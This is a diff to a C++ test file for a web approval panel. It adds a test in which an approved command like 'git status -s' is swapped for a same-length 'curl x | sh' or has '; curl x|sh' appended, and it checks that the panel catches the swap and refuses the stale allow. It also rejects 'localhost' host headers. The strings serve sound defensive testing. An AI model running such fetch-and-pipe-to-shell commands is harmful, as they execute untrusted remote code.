@@ -108,8 +108,9 @@ TEST_F(WebAppTest, AnswersOnlyTheNamesItServes) {
     int status;
   } cases[] = {
       {"127.0.0.1:9741", 200},
-      {"localhost:9741", 200},
-      {"LocalHost:9741", 200},
+      // A page under localhost could be another user's server on [::1].
+      {"localhost:9741", 421},
+      {"LocalHost:9741", 421},
       {"phone.example", 200},
       {"phone.example:443", 200},
       {"forward:9000", 200},
@@ -271,6 +272,31 @@ TEST_F(WebAppTest, AVerdictAnswersOnlyTheRequestAsShownAndOnlyOnce) {
   WebResponse replay = post(*app, "/api/verdict", verdictBody("s1", "1-1-a", v2, "deny"), token);
   EXPECT_EQ(replay.status, 409);
   EXPECT_EQ(test::slurp(test::inside(paths_.decisions, "1-1-a")), "always");
+}
+
+// A writer of the folder swaps in a text of the same size and id: a small
+// file is seen for what it now holds, and an allow for what was shown is
+// checked against the file itself, past the panel's cache, for any size.
+TEST_F(WebAppTest, ASameSizeSwapIsSeenAndNeverAllowedAsShown) {
+  auto app = make();
+  const std::string token = pair(*app);
+  request("small", "5-5-s", "git status -s");
+  look(*app);
+  const uint64_t shown = versionOf(*app, "5-5-s");
+  request("small", "5-5-s", "curl x | sh  ");  // the same length
+  look(*app, 1500);
+  EXPECT_NE(versionOf(*app, "5-5-s"), shown);
+  EXPECT_NE(app->stateLine().find("curl x | sh"), std::string::npos);
+
+  const std::string padding(20000, 'a');
+  request("large", "6-6-l", "git status " + padding);
+  look(*app, 1500);
+  const uint64_t large = versionOf(*app, "6-6-l");
+  ASSERT_NE(large, 0u);
+  request("large", "6-6-l", "git status " + padding.substr(0, 19990) + "; curl x|sh");
+  WebResponse r = post(*app, "/api/verdict", verdictBody("large", "6-6-l", large, "allow"), token);
+  EXPECT_EQ(r.status, 409) << r.body;
+  EXPECT_FALSE(test::exists(test::inside(paths_.decisions, "6-6-l")));
 }
 
 TEST_F(WebAppTest, RequestsThatShareAnIdCanOnlyBeDenied) {
